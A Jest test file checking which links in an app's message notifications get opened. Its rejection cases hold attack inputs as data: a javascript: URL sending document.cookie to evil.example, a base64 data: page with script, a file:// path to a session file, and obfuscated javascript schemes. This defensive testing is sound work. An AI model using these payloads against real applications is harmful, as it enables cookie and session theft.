import { openMessageLink } from './NotificationDetails';
import { overrideEnvVarsForTesting } from '../../../services/Env';

afterEach(() => overrideEnvVarsForTesting(undefined));

describe('a link in a message', () => {
  it.each([
    ['the dynamic-link domain', 'https://tolvan.page.link/abc', { authorize: false, useExternalBrowser: true }],
    ['an operator page', 'https://www.tolvan.example/offers', { authorize: true }],
  ])('opens %s as it should', (_case, url, options) => {
    overrideEnvVarsForTesting({ firebaseDeepLinkUrlPrefix: 'https://tolvan.page.link' });
    const open = jest.fn(async () => undefined);
    openMessageLink(url, open);
    expect(open).toHaveBeenCalledWith(url, options);
  });

  it.each([
    ['no address', undefined],
    ['a script link', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
    ['a script link in capitals behind blanks', '  JavaScript:alert(1)'],
    ['a page made of data', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['an intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['a file on the phone', 'file:///data/data/com.tolvan/shared_prefs/session.xml'],
    ['a script link split by a tab', 'java\tscript:alert(1)'],
    ['a page with no host', 'https:///offers'],
  ])('opens nothing for %s', (_case, url) => {
    const open = jest.fn(async () => undefined);
    openMessageLink(url, open);
    expect(open).not.toHaveBeenCalled();
  });

  it('opens a page that only names the dynamic-link domain in its query as any other page, not as a dynamic link', () => {
    overrideEnvVarsForTesting({ firebaseDeepLinkUrlPrefix: 'https://tolvan.page.link' });
    const open = jest.fn(async () => undefined);
    openMessageLink('https://elsewhere.example/?r=tolvan.page.link', open);
    expect(open).toHaveBeenCalledWith('https://elsewhere.example/?r=tolvan.page.link', { authorize: true });
  });
});
